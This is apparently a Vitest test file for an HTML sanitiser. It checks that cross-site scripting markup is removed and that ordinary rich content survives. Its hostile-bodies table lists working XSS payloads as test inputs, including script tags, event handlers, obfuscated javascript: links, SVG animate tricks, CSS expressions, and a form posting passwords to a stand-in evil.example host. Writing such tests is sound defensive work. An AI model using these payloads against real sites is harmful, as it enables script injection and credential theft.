// @vitest-environment jsdom
import { sanitizeHtml } from './sanitizeHtml';

/**
 * Every hostile body carries this text, so a sanitiser that simply emptied the body would fail
 * too.
 */
const KEPT = 'Harmless text';

/**
 * Template content is inert: scripts in it do not run and pictures are not fetched, so even a body
 * that was cleaned badly can be inspected here. A template also accepts fragments such as a lone
 * table cell, which other parents would drop.
 */
function parsed(html: string): DocumentFragment {
  const template = document.createElement('template');
  template.innerHTML = html;
  return template.content;
}

const ADDRESS_ATTRIBUTES = ['href', 'xlink:href', 'src', 'poster', 'srcset', 'action', 'formaction', 'background'];
/**
 * Accepts the listed schemes, inline raster pictures, and addresses without a scheme: those that
 * start with a non-letter, such as "/web/image/1", or whose first run of scheme characters ends in
 * something other than a colon, such as "x" or "a/b". "javascript:alert(1)" fails, because its
 * first run ends at a colon and the scheme is not listed.
 */
const SAFE_ADDRESS = /^(?:https?:|mailto:|tel:|data:image\/(?:png|jpeg|gif|webp);base64,|[^a-z]|[a-z0-9+.-]+(?:[^a-z0-9+.\-:]|$))/i;

/** What must hold of any sanitised body, whatever came in. */
function expectInert(html: string): void {
  // The sanitised string is parsed again, since that is what a view does with it through
  // `innerHTML`; the checks then see the elements that really result.
  const root = parsed(html);
  expect(root.querySelectorAll('script, style, iframe, frame, object, embed, form, input, button, select, textarea, meta, base, link, foreignObject, use, animate, set')).toHaveLength(0);
  for (const element of root.querySelectorAll('*')) {
    for (const attribute of Array.from(element.attributes)) {
      expect(attribute.name).not.toMatch(/^on/i);
      expect(['style', 'srcdoc', 'class']).not.toContain(attribute.name);
      // Blanks go first because browsers ignore tabs and line breaks inside an address. With the
      // tab left in, "java\tscript:" would pass as a relative address, its first run being "java";
      // without it, the colon is found.
      if (ADDRESS_ATTRIBUTES.includes(attribute.name)) expect(attribute.value.replace(/\s/g, '')).toMatch(SAFE_ADDRESS);
    }
  }
}

describe('sanitizeHtml on hostile bodies', () => {
  // Each row gives a name, a body and a pattern for traces that must be gone from the output. The
  // srcset row names the attribute itself, since one bad candidate costs the whole attribute, the
  // good one included. The id row looks for the exact values, because ids and names are kept with
  // a prefix that stops them from shadowing a window property.
  it.each<[string, string, RegExp]>([
    ['a script element', `<p>${KEPT}</p><script>window.__hacked=1</script>`, /script|__hacked/i],
    ['an upper-case script', `<SCRIPT SRC="https://evil.example/x.js"></SCRIPT><p>${KEPT}</p>`, /script|evil/i],
    ['an event handler on a picture', `<img src="x" onerror="window.__hacked=1"><p>${KEPT}</p>`, /onerror|__hacked/i],
    ['an event handler on text', `<p onclick="alert(1)" onmouseover="alert(2)">${KEPT}</p>`, /on(click|mouseover)|alert/],
    ['a javascript: link', `<a href="javascript:window.__hacked=1">${KEPT}</a>`, /javascript|__hacked/i],
    ['a javascript: link hidden by blanks and entities', `<a href=" jav&#x09;ascript:alert(1)">${KEPT}</a>`, /ascript|alert/i],
    ['a data: link', `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">${KEPT}</a>`, /data:/],
    ['a data: picture that is not a raster image', `<img src="data:text/html,<script>alert(1)</script>"><p>${KEPT}</p>`, /data:|alert/],
    ['a vbscript: picture', `<img src="vbscript:msgbox(1)"><p>${KEPT}</p>`, /vbscript/i],
    ['an SVG with a script', `<svg><script>window.__hacked=1</script><circle r="4"></circle></svg><p>${KEPT}</p>`, /script|__hacked/i],
    ['an SVG with onload', `<svg onload="window.__hacked=1"><circle r="4"></circle></svg><p>${KEPT}</p>`, /onload|__hacked/i],
    ['an SVG javascript: link', `<svg><a xlink:href="javascript:alert(1)"><text>${KEPT}</text></a></svg>`, /javascript|alert/],
    ['an SVG foreignObject', `<svg><foreignObject><iframe src="https://evil.example"></iframe></foreignObject></svg><p>${KEPT}</p>`, /foreignobject|iframe|evil/i],
    ['an SVG animation into a script address', `<svg><a><animate attributeName="href" to="javascript:alert(1)"></animate><text>${KEPT}</text></a></svg>`, /animate|javascript/],
    ['a style attribute with an expression', `<p style="width: expression(alert(1)); background: url(javascript:alert(2))">${KEPT}</p>`, /style|expression|javascript/],
    ['a style element', `<style>@import "https://evil.example/x.css"; p { behavior: url(x.htc) }</style><p>${KEPT}</p>`, /style|import|behavior/],
    ['an iframe with srcdoc', `<iframe srcdoc="<script>window.__hacked=1</script>"></iframe><p>${KEPT}</p>`, /iframe|srcdoc|__hacked/],
    ['a form with fields', `<form action="https://evil.example/steal"><input name="password"><button>Send</button></form><p>${KEPT}</p>`, /form|input|button|evil/],
    ['an object and an embed', `<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf"><p>${KEPT}</p>`, /object|embed|evil/],
    ['a meta refresh', `<meta http-equiv="refresh" content="0; url=https://evil.example"><p>${KEPT}</p>`, /meta|refresh|evil/],
    ['a base address', `<base href="https://evil.example/"><p>${KEPT}</p><a href="/web/image/1">x</a>`, /base|evil/],
    ['a player with a script source', `<video src="javascript:alert(1)" poster="javascript:alert(2)"></video><p>${KEPT}</p>`, /javascript|alert/],
    ['an id that shadows a window property', `<p id="__hacked" name="settings">${KEPT}</p>`, /id="__hacked"|name="settings"/],
    ['a dangerous srcset', `<img srcset="https://ok.example/a.png 1x, javascript:alert(1) 2x"><p>${KEPT}</p>`, /javascript|srcset/],
  ])('removes %s and keeps the text', (_, dirty, gone) => {
    const clean = sanitizeHtml(dirty);
    // Matched against the raw string, so script source left behind as plain text fails as well,
    // which the element checks below would not notice.
    expect(clean).not.toMatch(gone);
    expect(parsed(clean).textContent).toContain(KEPT);
    expectInert(clean);
  });
});

describe('sanitizeHtml on rich content', () => {
  // Demands exactly one match, so an element that was dropped or doubled fails here, before its
  // attributes are read.
  const only = (html: string, selector: string) => {
    const found = parsed(sanitizeHtml(html)).querySelectorAll(selector);
    expect(found).toHaveLength(1);
    return found[0];
  };

  // In the last column null means the attribute must be absent and '' that it must be present but
  // empty. Several rows expect more than survival: the link's own target "_self" is replaced by
  // "_blank", while an anchor without an address gets neither target nor rel. A video loses
  // autoplay and gains controls, and its relative source "/v.mp4" is dropped because players
  // accept only http and https addresses.
  it.each<[string, string, string, Record<string, string | null>]>([
    ['a picture on the web server', '<img src="https://www.ravix.example/web/image/1/a.png" alt="Plan" width="300">', 'img', { src: 'https://www.ravix.example/web/image/1/a.png', alt: 'Plan', width: '300' }],
    ['an inline PNG', '<img src="data:image/png;base64,iVBORw0KGgo=">', 'img', { src: 'data:image/png;base64,iVBORw0KGgo=' }],
    // A picture the body names nothing for is decoration to a screen reader, not its file's address.
    ['a picture without a text alternative', '<img src="https://www.ravix.example/web/image/2/b.png">', 'img', { alt: '' }],
    ['a picture with an empty text alternative', '<img src="https://www.ravix.example/web/image/2/b.png" alt="">', 'img', { alt: '' }],
    ['a web link', '<a href="https://intranet.example/leave" target="_self" rel="opener">Leave</a>', 'a', { href: 'https://intranet.example/leave', target: '_blank', rel: 'noopener noreferrer' }],
    ['a mail link', '<a href="mailto:hr@ravix.example">HR</a>', 'a', { href: 'mailto:hr@ravix.example', target: '_blank' }],
    ['a phone link', '<a href="tel:+84281234567">Call</a>', 'a', { href: 'tel:+84281234567', target: '_blank' }],
    ['a text anchor without an address', '<a>Plain</a>', 'a', { target: null, rel: null }],
    ['a video', '<video src="https://media.example/v.mp4" poster="https://media.example/v.jpg" autoplay></video>', 'video', { src: 'https://media.example/v.mp4', poster: 'https://media.example/v.jpg', controls: '', autoplay: null }],
    ['a video on a relative address', '<video src="/v.mp4"></video>', 'video', { src: null, controls: '' }],
    ['an audio source', '<audio><source src="https://media.example/a.mp3" type="audio/mpeg"></audio>', 'source', { src: 'https://media.example/a.mp3', type: 'audio/mpeg' }],
    ['a table cell spanning columns', '<table><tr><td colspan="2" style="color:red">Sum</td></tr></table>', 'td', { colspan: '2', style: null }],
    ['an SVG circle', '<svg viewBox="0 0 10 10" width="40"><circle cx="5" cy="5" r="4" fill="#1976d2"></circle></svg>', 'svg circle', { r: '4', fill: '#1976d2' }],
    ['a MathML fraction', '<math><mfrac><mi>a</mi><mn>2</mn></mfrac></math>', 'math mfrac', {}],
    ['a MathML root', '<math><msqrt><msup><mi>x</mi><mn>2</mn></msup></msqrt></math>', 'math msqrt msup', {}],
  ])('keeps %s', (_, html, selector, attributes) => {
    const element = only(html, selector);
    // The MathML rows list no attributes, so for them the single match on the nested selector is
    // the whole test.
    for (const [name, value] of Object.entries(attributes)) expect(element.getAttribute(name)).toBe(value);
  });

  it('keeps structure and text of an ordinary answer', () => {
    const answer = '<h2>Leave</h2><p>Twelve <b>days</b> a year:</p><ul><li>one</li><li>two</li></ul><table><thead><tr><th>Years</th></tr></thead><tbody><tr><td>5</td></tr></tbody></table>';
    // Exact equality works only because the table spells out its thead and tbody; the HTML parser
    // would add a missing tbody, and the output would then differ from the input.
    expect(sanitizeHtml(answer)).toBe(answer);
  });
});
